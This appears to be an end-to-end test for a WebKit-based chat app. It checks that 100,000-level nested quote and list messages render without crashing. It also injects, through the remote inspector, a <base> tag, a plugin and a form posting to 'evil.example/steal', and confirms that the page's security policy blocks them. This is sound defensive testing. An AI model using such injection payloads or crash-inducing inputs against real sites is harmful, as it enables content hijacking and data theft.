// Hostile messages in the real application's workspace window: an AI
// message of 100,000 nested quotes and one of 100,000 nested list levels in
// the tarvel's chat. WebKit's stack is smaller than chromium's, so this is
// where a recursive parse or render would break first. Both are drawn up to
// the bound and as plain text beyond it, the page does not fall over into
// "Something went wrong", and a person can still write and send a message
// that shows below them. Then markup slipped into the page: a <base> to a
// foreign host, a plugin and a form sent away, put there through WebKit's
// remote inspector, as no hook of the application could; the page's policy
// keeps its base address, loads no plugin, sends no form, and says so.
//
// Runs inside with_keyring_display.sh, against a stand-in started with the
// demo's seed and the two deep messages.
import { readFileSync } from 'node:fs';
import { createRequire } from 'node:module';
import { createServer } from 'node:net';
import { parseArgs } from 'node:util';
import { Application, Failure, Standin, check, keyboard, prepareDesktopTest, say, signInWithKeys, waitFor } from './harness.mjs';
import { DEMO_SEED, startDemoStandin, stopDemoRun } from './page_buttons.mjs';

const CREATE = 'tarvelSlugDataOperationsCreateTarvelMessageMutation';
const QUOTES = '>'.repeat(100_000) + ' deep quote';
const LISTS = '- * '.repeat(50_000) + 'deep list';
const AFTER = 'After the deep ones';
const SENT = 'Still here after the deep ones';

const { values } = parseArgs({ options: { app: { type: 'string' }, standin: { type: 'string' }, origin: { type: 'string' } } });
const port = await prepareDesktopTest(values.origin, ['xdotool']);
const app = new Application(values.app);
const controls = Object.assign(new Standin(), { port });
let standin;
let step = 'starting the stand-in with the demo seed and the deep messages';

// The newest rows of the tarvel's chat, a minute apart up to now.
const at = (minutesAgo) => new Date(Date.now() - minutesAgo * 60_000).toISOString();
const row = (id, minutesAgo, type, content, actor) => ({ id, type, createdAt: at(minutesAgo), actorUserId: actor.id, actor, payload: { content }, replyCount: 0, attachments: [], reactions: [] });

// The window showing every one of `probes` (each a test of one text).
// The deep messages' text comes again in each container around it.
const screens = () => app.screens({ maxBuffer: 256 << 20 });
async function waitForTexts(what, probes, timeoutMs = 60000) {
  return waitFor(
    what,
    async () => {
      if (!app.current.running()) throw new Failure(`the application ended: ${JSON.stringify(app.current.exit)}`);
      return (await screens()).find((screen) => probes.every((probe) => screen.texts.some(probe)));
    },
    { timeoutMs, intervalMs: 250 },
  );
}

// WebKit's remote inspector, which WEBKIT_INSPECTOR_HTTP_SERVER turns on
// for the application's web views: each view is a page target, and a
// script runs in it as the page's own would.
const WebSocket = createRequire(import.meta.url)('../../tools/service-standin/node_modules/ws');
const freePort = () =>
  new Promise((resolve, reject) => {
    const server = createServer().once('error', reject);
    server.listen(0, '127.0.0.1', () => {
      const { port: free } = server.address();
      server.close(() => resolve(free));
    });
  });
const inspector = `127.0.0.1:${await freePort()}`;
process.env.WEBKIT_INSPECTOR_HTTP_SERVER = inspector;
// One session with a page target. An answer is waited for until it comes
// or the inspector's socket goes (then every open wait fails); a page that
// never answers is ended by ctest's limit for the whole test.
async function inspect(socket) {
  const ws = new WebSocket(`ws://${inspector}${socket}`);
  const waiting = new Map();
  let next = 0;
  const target = new Promise((resolve, reject) => {
    ws.once('error', reject);
    ws.once('close', () => reject(new Failure(`the inspector closed ${socket} before it named its page`)));
    ws.on('message', (data) => {
      const message = JSON.parse(data.toString());
      if (message.method === 'Target.targetCreated' && message.params.targetInfo.type === 'page') resolve(message.params.targetInfo.targetId);
      if (message.method === 'Target.dispatchMessageFromTarget') {
        const answer = JSON.parse(message.params.message);
        const done = waiting.get(answer.id);
        if (!done) return;
        waiting.delete(answer.id);
        if (answer.error || answer.result.wasThrown) done.reject(new Failure(`the inspector's evaluation failed: ${message.params.message}`));
        else done.resolve(answer.result.result.value);
      }
    });
  });
  ws.on('close', () => {
    for (const [, { reject, what }] of waiting) reject(new Failure(`the inspector closed before it answered ${what}`));
    waiting.clear();
  });
  const targetId = await target;
  return {
    evaluate(expression) {
      const id = ++next;
      const answer = new Promise((resolve, reject) => waiting.set(id, { resolve, reject, what: expression.slice(0, 60) }));
      const inner = { id, method: 'Runtime.evaluate', params: { expression, returnByValue: true } };
      ws.send(JSON.stringify({ id, method: 'Target.sendMessageToTarget', params: { targetId, message: JSON.stringify(inner) } }));
      return answer;
    },
    close: () => ws.close(),
  };
}
// A session with the page of the window whose address holds `route`.
async function pageAt(route) {
  const html = await (await fetch(`http://${inspector}/`)).text();
  for (const [socket] of html.matchAll(/\/socket\/\d+\/\d+\/WebPage/g)) {
    const page = await inspect(socket);
    if (String(await page.evaluate('location.href')).includes(route)) return page;
    page.close();
  }
  throw new Failure(`no page target at ${route}: ${html.replace(/<style>.*<\/style>/s, '')}`);
}
const SLIP_IN = `(() => {
  window.__violations = [];
  document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.violatedDirective), true);
  const base = document.createElement('base');
  base.href = 'https://evil.example/';
  document.head.prepend(base);
  const link = document.createElement('a');
  link.setAttribute('href', 'notes');
  const plugin = document.createElement('object');
  plugin.data = 'https://evil.example/x.swf';
  const form = document.createElement('form');
  form.action = 'https://evil.example/steal';
  form.method = 'post';
  document.body.append(plugin, form);
  form.submit();
  return JSON.stringify({ url: location.href, baseURI: document.baseURI, link: link.href });
})()`;
const AFTERWARDS = 'JSON.stringify({ url: location.href, baseURI: document.baseURI, violations: window.__violations })';

let status = 0;
try {
  const seed = JSON.parse(readFileSync(DEMO_SEED, 'utf8'));
  const person = seed.accounts[0];
  standin = await startDemoStandin(values.standin, port);
  const ai = { id: 'user_ines', displayName: 'Inès Laurent' };
  await controls.control('POST', 'tarvel-chat/messages', {
    tarvelId: 'tarvel_launch',
    messages: [row('tmsg_deep_quotes', 3, 'ai_message', QUOTES, ai), row('tmsg_deep_lists', 2, 'ai_message', LISTS, ai), row('tmsg_after_deep', 1, 'user_message', AFTER, ai)],
  });
  say(step);

  step = "signing in to the demo workspace, which lands on the first tarvel's chat";
  app.start();
  await app.waitForConsole('[Auth] Not signed in', { timeoutMs: 90000 });
  const window = await waitFor('a visible application window', async () => (await app.windows())[0]);
  await signInWithKeys(app, window, person.email, person.password);
  await app.waitForConsole(`[Auth] Signed in to workspace ${person.workspace}`, { timeoutMs: 90000 });
  say(step);

  step = 'the deep messages are drawn, as plain text beyond the bound';
  // A message is read as markdown up to 100,000 characters and sixteen
  // levels deep: the levels past that show as the text they are written in,
  // and the characters past that as written.
  const QUOTE_BEYOND_DEPTH = QUOTES.slice(16, 100_000);
  const LIST_BEYOND_DEPTH = LISTS.slice(32, 100_000).trim();
  const LIST_BEYOND_LENGTH = LISTS.slice(100_000).trim();
  const shown = await waitForTexts('the deep messages and the one after them', [(t) => t === AFTER, (t) => t === QUOTE_BEYOND_DEPTH, (t) => t === LIST_BEYOND_LENGTH]);
  const quote = shown.texts.indexOf(QUOTE_BEYOND_DEPTH);
  check(shown.texts[quote + 1] === QUOTES.slice(100_000).trim(), `the quote's markers are followed by ${JSON.stringify(shown.texts[quote + 1]?.slice(0, 80))}`);
  check(shown.texts.includes(LIST_BEYOND_DEPTH), 'the list levels past the sixteenth are not shown as text');
  const broken = (await screens()).filter((screen) => screen.texts.some((t) => t.includes('Something went wrong')));
  check(broken.length === 0, `a window shows "Something went wrong": ${JSON.stringify(broken.map((s) => s.window))}`);
  say(step);

  step = 'the page is still usable: a message is written, sent and shown below them';
  await keyboard.focus(window);
  await keyboard.type(SENT);
  await keyboard.key('Return');
  await waitFor('the message to reach the stand-in', async () => (await controls.requests()).find((r) => r.operationName === CREATE && JSON.stringify(r.variables).includes(SENT)), { timeoutMs: 30000 });
  const after = await waitForTexts('the sent message in the chat', [(t) => t === SENT, (t) => t === AFTER], 30000);
  check(after.texts.indexOf(SENT) > after.texts.indexOf(AFTER), 'the sent message is not below the deep ones');
  say(step);

  step = 'markup slipped into the page moves its base nowhere, sends no form and loads no plugin';
  const page = await pageAt(`/${person.workspace}/tarvels/`);
  const slipped = JSON.parse(await page.evaluate(SLIP_IN));
  const origin = new URL(slipped.url).origin;
  check(slipped.baseURI === slipped.url, `the page's base moved to ${slipped.baseURI}`);
  check(new URL(slipped.link).origin === origin, `a relative link points at ${slipped.link}`);
  const refused = await waitFor('the policy to refuse the base, the form and the plugin', async () => {
    const now = JSON.parse(await page.evaluate(AFTERWARDS));
    return [...new Set(now.violations)].length >= 3 ? now : undefined;
  });
  check(JSON.stringify([...new Set(refused.violations)].sort()) === JSON.stringify(['base-uri', 'form-action', 'object-src']), `the policy refused ${JSON.stringify(refused.violations)}`);
  check(refused.url === slipped.url && refused.baseURI === slipped.url, `the page went to ${refused.url} (base ${refused.baseURI})`);
  await waitForTexts('the chat still shown', [(t) => t === SENT, (t) => t === AFTER], 30000);
  page.close();
  say(`${step}: ${JSON.stringify(refused)}`);
} catch (error) {
  status = 1;
  console.error(`FAILED while ${step}: ${error.message}`);
  if (!(error instanceof Failure)) console.error(error.stack);
  // Long texts cut to their ends, with their length.
  const cut = (t) => (t.length > 200 ? `${t.slice(0, 80)} …(${t.length})… ${t.slice(-80)}` : t);
  if (app.current?.running()) console.error(`---- screens ----\n${JSON.stringify((await screens().catch(() => [])).map((s) => ({ ...s, texts: s.texts.map(cut) })))}`);
  console.error('---- webview.log ----');
  console.error(app.logText());
  console.error(`---- stand-in output ----\n${standin?.output ?? ''}`);
} finally {
  await stopDemoRun(app, standin);
}
process.exit(status);
